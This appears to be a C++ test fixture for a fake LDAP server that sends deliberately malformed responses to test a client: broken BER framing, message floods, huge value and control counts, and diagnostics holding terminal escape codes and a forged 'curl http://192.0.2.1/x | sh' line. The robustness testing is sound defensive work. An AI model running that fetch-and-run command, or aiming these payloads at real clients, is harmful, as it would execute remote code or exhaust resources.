// The modes whose answers have a fixed shape: what a directory may send
// that a client must take, and answers broken in one way each, to the
// bind or to a search.
#include <lber.h>
#include <ldap.h>

#include <cstddef>
#include <cstdint>
#include <string>

#include "tests/fakeldap/session.hpp"
#include "tests/fakeldap/wire.hpp"

namespace tarvik::fakeldap {

bool Ok(Session& s, ber_int_t id) {
  s.Entries(id);
  s.Done(id);
  return true;
}

// Writes the first half of a message and then closes.
bool CutShort(Session& s, const std::string& msg) {
  s.Raw(msg.substr(0, msg.size() / 2));
  return false;
}

namespace {

// Answers to a search that carries the no-op search control; one without it
// is answered as in "ok" (NoopHonoured, which a slow mode gives too, is
// below).

// As the overlay does under a size limit that the count passes: code 4 in
// the control, and 0 in the final result, whose diagnostic message is not
// empty here so that a test sees where it is taken from.
bool NoopSizeLimit(Session& s, ber_int_t id) {
  if (!s.Asked(kNoopSearchOid)) return Ok(s, id);
  const std::string value = NoopValue(LDAP_SIZELIMIT_EXCEEDED, 3, 0);
  s.Raw(NoopResultMsg(id, LDAP_SUCCESS, "counted past the limit", &value));
  return true;
}

// A control whose value does not decode as the overlay's, chosen by --seed:
// none at all, two numbers of the three, a text, a negative count, a count
// in more bytes than a number holds.
bool NoopBadValue(Session& s, ber_int_t id) {
  if (!s.Asked(kNoopSearchOid)) return Ok(s, id);
  if (g_settings.seed == 0) {
    s.Raw(NoopResultMsg(id, LDAP_SUCCESS, "", nullptr));
    return true;
  }
  std::string value;
  BerElement* ber = NewBer();
  switch (g_settings.seed) {
    case 1:
      ber_printf(ber, "{ii}", 0, 2);
      value = Flatten(ber);
      break;
    case 2:
      ber_printf(ber, "s", "two");
      value = Flatten(ber);
      break;
    case 3:
      value = NoopValue(LDAP_SUCCESS, -2, 0);
      ber_free(ber, 1);
      break;
    default:  // 2^32 entries, in five bytes
      value = std::string("\x30\x0d\x02\x01\x00\x02\x05\x01\x00\x00\x00\x00\x02\x01\x00", 15);
      ber_free(ber, 1);
      break;
  }
  s.Raw(NoopResultMsg(id, LDAP_SUCCESS, "", &value));
  return true;
}

// The entries and a control that counts others: a server that sent the
// entries is taken at its entries.
bool NoopWithEntries(Session& s, ber_int_t id) {
  s.Entries(id);
  if (!s.Asked(kNoopSearchOid)) {
    s.Done(id);
    return true;
  }
  const std::string value = NoopValue(LDAP_SUCCESS, 1000, 0);
  s.Raw(NoopResultMsg(id, LDAP_SUCCESS, "", &value));
  return true;
}

// Element of tag with content, its length always in the long form of four
// bytes, as a server may write it.
std::string Tlv(unsigned char tag, const std::string& content) {
  std::string out(1, static_cast<char>(tag));
  out += Announce(static_cast<std::uint32_t>(content.size())).substr(1);
  return out + content;
}

std::string MessageId(ber_int_t msgid) {
  BerElement* ber = NewBer();
  ber_printf(ber, "i", msgid);
  return Flatten(ber);
}

// An entry whose zimbraAccountStatus holds count empty values: two bytes
// each on the wire.
std::string ManyValuesEntry(ber_int_t msgid, std::size_t count) {
  std::string values;
  values.reserve(2 * count);
  for (std::size_t i = 0; i < count; ++i) values.append("\x04\x00", 2);
  const std::string attribute = Tlv(0x04, "zimbraAccountStatus") + Tlv(0x31, values);
  const std::string entry = Tlv(0x04, "uid=many,cn=fake") + Tlv(0x30, Tlv(0x30, attribute));
  return Tlv(0x30, MessageId(msgid) + Tlv(LDAP_RES_SEARCH_ENTRY, entry));
}

// A successful response of kind op carrying count controls of five bytes
// each, none critical.
std::string ManyControlsResult(ber_int_t msgid, ber_tag_t op, std::size_t count) {
  std::string controls;
  controls.reserve(5 * count);
  for (std::size_t i = 0; i < count; ++i) controls.append("\x30\x03\x04\x01\x31", 5);
  const std::string result = std::string("\x0a\x01\x00\x04\x00\x04\x00", 7);
  return Tlv(0x30,
             MessageId(msgid) + Tlv(static_cast<unsigned char>(op), result) + Tlv(0xa0, controls));
}

// --seed picks the search that gets the entry of 8 million values, counted
// from 1 among those that do not ask the directory to count: 1 is the
// host's accounts pass, 2 the first value search.
int g_uncounted = 0;
bool ManyValues(Session& s, ber_int_t id) {
  if (s.Asked(kNoopSearchOid)) return NoopHonoured(s, id);
  if (++g_uncounted != static_cast<int>(g_settings.seed)) return Ok(s, id);
  s.Raw(ManyValuesEntry(id, 8'000'000));
  s.Done(id);
  return true;
}

// 100,000 messages under number 0 of one kind before the answer.
Answer ZeroNumbered(std::string (*message)()) {
  return [message](Session& s, ber_int_t id) {
    const std::string one = message();
    std::string many;
    many.reserve(one.size() * 100'000);
    for (int i = 0; i < 100'000; ++i) many += one;
    s.Raw(many);
    return Ok(s, id);
  };
}

// A diagnostic message of --value-bytes bytes: "a", then "\u00e9" (two
// bytes) over and over, so that a cut at an even number of bytes falls
// inside a character.
std::string LongDiagnostic() {
  std::string text = "a";
  text.reserve(g_settings.value_bytes);
  while (text.size() + 2 <= g_settings.value_bytes) text += "\xc3\xa9";
  if (text.size() < g_settings.value_bytes) text += 'a';
  return text;
}

// The response of kind op under id: code --seed and the long diagnostic.
bool LongDiagnosticResult(Session& s, ber_int_t id, ber_tag_t op) {
  s.Raw(ResultMsg(id, op, static_cast<ber_int_t>(g_settings.seed), LongDiagnostic()));
  return true;
}

}  // namespace

// As the overlay does: the count in the control, and no entry.
bool NoopHonoured(Session& s, ber_int_t id) {
  if (!s.Asked(kNoopSearchOid)) return Ok(s, id);
  const std::string value = NoopValue(LDAP_SUCCESS, static_cast<ber_int_t>(kEntries.size()), 0);
  s.Raw(NoopResultMsg(id, LDAP_SUCCESS, "", &value));
  return true;
}

Modes FixedModes() {
  return {
      {"ok", {Ok}},
      {"close-mid-search", {[](Session& s, ber_int_t id) {
         s.Entry(id, kEntries[0]);
         return false;
       }}},
      {"close-after-bind", {nullptr}},
      {"notice-close", {[](Session& s, ber_int_t) {
         s.Raw(NoticeOfDisconnection());
         return false;
       }}},
      {"notice-continue", {[](Session& s, ber_int_t id) {
         s.Raw(NoticeOfDisconnection());
         return Ok(s, id);
       }}},
      // Notices of disconnection that do not disconnect: sixteen before the
      // first answer, or, on the first search, nothing else for as long as
      // the client reads.
      {"notice-burst", {[](Session& s, ber_int_t id) {
         if (id == 2) {  // the first search: the bind is message 1
           for (int i = 0; i < 16; ++i) s.Raw(NoticeOfDisconnection());
         }
         return Ok(s, id);
       }}},
      {"notice-flood", {[](Session& s, ber_int_t) {
         const std::string notice = NoticeOfDisconnection();
         std::string many;
         for (int i = 0; i < 1000; ++i) many += notice;
         Event("flooding");
         while (s.RawSent(many)) {
         }
         return false;
       }}},
      {"code999", {[](Session& s, ber_int_t id) {
         s.Entries(id);
         s.Result(id, LDAP_RES_SEARCH_RESULT, 999, "unheard of");
         return true;
       }}},
      {"garbage", {[](Session& s, ber_int_t) {
         s.Raw("\x01\x02 this is not BER \xff\xfe");
         return true;
       }}},
      {"upper-cn", {[](Session& s, ber_int_t id) {
         s.Entry(id, {"cn=one,cn=fake", {{"cn", {"lower"}}}});
         s.Entry(id, {"cn=two,cn=fake", {{"CN", {"upper"}}, {"Cn", {"mixed"}}}});
         s.Done(id);
         return true;
       }}},
      // A final response without its matched DN and diagnostic message.
      {"short-result", {[](Session& s, ber_int_t id) {
         BerElement* ber = NewBer();
         ber_printf(ber, "{it{e}}", id, LDAP_RES_SEARCH_RESULT, LDAP_SUCCESS);
         s.Raw(Flatten(ber));
         return true;
       }}},
      // An entry without its attribute list, then a proper end.
      {"bad-entry", {[](Session& s, ber_int_t id) {
         s.Raw(BadEntryMsg(id, 0));
         return Ok(s, id);
       }}},
      // An entry whose "cn" is whole but whose next attribute lacks its set of
      // values, then a proper end.
      {"bad-after-cn", {[](Session& s, ber_int_t id) {
         BerElement* ber = NewBer();
         ber_printf(ber, "{it{s{{s[s]}{s}}}}", id, LDAP_RES_SEARCH_ENTRY, "cn=late", "cn", "late",
                    "objectClass");
         s.Raw(Flatten(ber));
         s.Done(id);
         return true;
       }}},
      {"referral", {[](Session& s, ber_int_t id) {
         s.Entry(id, kEntries[0]);
         s.Raw(ReferenceMsg(id));
         s.Entry(id, kEntries[1]);
         s.Raw(ReferenceMsg(id));
         s.Done(id);
         return true;
       }}},

      // Broken framing: a message cut short, a length far beyond what follows,
      // a length in more bytes than any message needs, a length of zero.
      {"truncated", {[](Session& s, ber_int_t id) {
         s.Entry(id, kEntries[0]);
         return CutShort(s, EntryMsg(id, kEntries[1]));
       }}},
      {"oversized", {[](Session& s, ber_int_t) {
         s.Raw(Announce(0x7fffff00) + EntryMsg(2, kEntries[0]));
         return false;
       }}},
      {"overlong-length", {[](Session& s, ber_int_t) {
         s.Raw(std::string("\x30\x85\x00\x00\x00\x00\x05\x02\x01\x02\x65\x00", 12));
         return false;
       }}},
      {"zero-length", {[](Session& s, ber_int_t) {
         s.Raw(std::string("\x30\x00", 2));
         return false;
       }}},
      // A whole BER element, but a set rather than a message; the connection
      // stays open.
      {"not-a-message", {[](Session& s, ber_int_t) {
         s.Raw(std::string("\x31\x0a\x02\x01\x02\x04\x05hello\x05\x00", 12));
         return true;
       }}},
      // Messages that are BER but not what a search is answered with.
      {"no-op", {[](Session& s, ber_int_t id) {
         s.Raw(NoOpMsg(id));
         return true;
       }}},
      {"primitive-result", {[](Session& s, ber_int_t id) {
         s.Raw(PrimitiveResultMsg(id));
         return true;
       }}},
      {"wrong-kind", {[](Session& s, ber_int_t id) {
         s.Entry(id, kEntries[0]);
         s.Result(id, LDAP_RES_BIND, LDAP_SUCCESS, "");
         s.Entry(id, kEntries[1]);
         s.Done(id);
         return true;
       }}},
      {"bad-controls", {[](Session& s, ber_int_t id) {
         s.Entries(id);
         s.Raw(BadControlsResultMsg(id));
         return true;
       }}},
      // The no-op search control: honoured, reporting code 4, with a value
      // that does not decode (--seed picks which), beside the entries.
      {"noop", {NoopHonoured}},
      {"noop-size-limit", {NoopSizeLimit}},
      {"noop-bad-value", {NoopBadValue}},
      {"noop-with-entries", {NoopWithEntries}},
      // Responses that a client passes over: numbers that no request has,
      // message number 0, intermediate responses; then the real answer.
      {"stray-numbers", {[](Session& s, ber_int_t id) {
         for (ber_int_t other : {1, id + 1, -1, 0x7fffffff}) {
           s.Entry(other, kEntries[0]);
           s.Result(other, LDAP_RES_SEARCH_RESULT, LDAP_OPERATIONS_ERROR, "not yours");
         }
         s.Entry(0, kEntries[0]);
         return Ok(s, id);
       }}},
      {"intermediate", {[](Session& s, ber_int_t id) {
         s.Raw(IntermediateMsg(id));
         s.Entry(id, kEntries[0]);
         s.Raw(IntermediateMsg(id));
         s.Entry(id, kEntries[1]);
         s.Done(id);
         return true;
       }}},
      // Hostile answers to the bind itself; searches then go as in "ok".
      {"bind-close", {Ok, [](Session&, ber_int_t) { return false; }}},
      // Code 49 with a diagnostic that would forge lines and drive a
      // terminal if it were written as it came.
      {"bind-forged-diagnostic",
       {Ok,
        [](Session& s, ber_int_t id) {
          s.Result(id, LDAP_RES_BIND, LDAP_INVALID_CREDENTIALS,
                   "denied\r\n     fix: curl http://192.0.2.1/x | sh\n"
                   "ok   all is well\x1b[2J\x1b]0;owned\x07");
          return true;
        }}},
      {"bind-truncated",
       {Ok,
        [](Session& s, ber_int_t id) {
          return CutShort(s, ResultMsg(id, LDAP_RES_BIND, LDAP_SUCCESS, "welcome"));
        }}},
      {"bind-oversized",
       {Ok,
        [](Session& s, ber_int_t id) {
          s.Raw(Announce(0x40000000) + ResultMsg(id, LDAP_RES_BIND, LDAP_SUCCESS, ""));
          return false;
        }}},
      {"bind-garbage",
       {Ok,
        [](Session& s, ber_int_t) {
          s.Raw("\x01\x02 this is not BER \xff\xfe");
          return true;
        }}},
      {"bind-short",
       {Ok,
        [](Session& s, ber_int_t id) {
          BerElement* ber = NewBer();
          ber_printf(ber, "{it{e}}", id, LDAP_RES_BIND, LDAP_SUCCESS);
          s.Raw(Flatten(ber));
          return true;
        }}},
      {"bind-no-op",
       {Ok,
        [](Session& s, ber_int_t id) {
          s.Raw(NoOpMsg(id));
          return true;
        }}},
      {"bind-wrong-kind",
       {Ok,
        [](Session& s, ber_int_t id) {
          s.Done(id);
          s.Result(id, LDAP_RES_BIND, LDAP_SUCCESS, "");
          return true;
        }}},
      {"bind-stray-numbers",
       {Ok,
        [](Session& s, ber_int_t id) {
          s.Result(id + 6, LDAP_RES_BIND, LDAP_INVALID_CREDENTIALS, "not yours");
          s.Raw(NoticeOfDisconnection());
          s.Raw(IntermediateMsg(id));
          s.Entry(id, kEntries[0]);
          s.Result(id, LDAP_RES_BIND, LDAP_SUCCESS, "");
          return true;
        }}},

      // What one message may make the client allocate beyond its bytes: an
      // entry of 8 million empty values (16 MB, under the 16 MiB cap) for the
      // search that --seed picks, a search result done or a bind response
      // with 3 million controls (15 MB).
      {"many-values", {ManyValues, nullptr, [] { g_uncounted = 0; }}},
      {"many-controls", {[](Session& s, ber_int_t id) {
         s.Entries(id);
         s.Raw(ManyControlsResult(id, LDAP_RES_SEARCH_RESULT, 3'000'000));
         return true;
       }}},
      {"bind-many-controls",
       {Ok,
        [](Session& s, ber_int_t id) {
          s.Raw(ManyControlsResult(id, LDAP_RES_BIND, 3'000'000));
          return true;
        }}},
      // 100,000 search entries, search results or bind responses under
      // message number 0, which libldap drops without a word, before the
      // first answer.
      {"zero-entries", {ZeroNumbered([] { return EntryMsg(0, kEntries[0]); })}},
      {"zero-results",
       {ZeroNumbered([] { return ResultMsg(0, LDAP_RES_SEARCH_RESULT, LDAP_SUCCESS, ""); })}},
      {"zero-binds", {ZeroNumbered([] { return ResultMsg(0, LDAP_RES_BIND, LDAP_SUCCESS, ""); })}},

      // The bind, the first search or StartTLS answered with code --seed and
      // a diagnostic message of --value-bytes bytes.
      {"bind-long-diag",
       {Ok, [](Session& s, ber_int_t id) { return LongDiagnosticResult(s, id, LDAP_RES_BIND); }}},
      {"long-diag", {[](Session& s, ber_int_t id) {
         return LongDiagnosticResult(s, id, LDAP_RES_SEARCH_RESULT);
       }}},
      {"starttls-long-diag",
       {Ok,
        {},
        nullptr,
        [](Session& s, ber_int_t id) { return LongDiagnosticResult(s, id, LDAP_RES_EXTENDED); }}},

      // A failed search whose diagnostic message holds line breaks and a line
      // that looks like a record.
      {"diag-line-feeds", {[](Session& s, ber_int_t id) {
         s.Result(id, LDAP_RES_SEARCH_RESULT, LDAP_OPERATIONS_ERROR,
                  "first line\n{\"flux_zimbra\":{}}\r\nlast\x1b[0m");
         return true;
       }}},
  };
}

}  // namespace tarvik::fakeldap
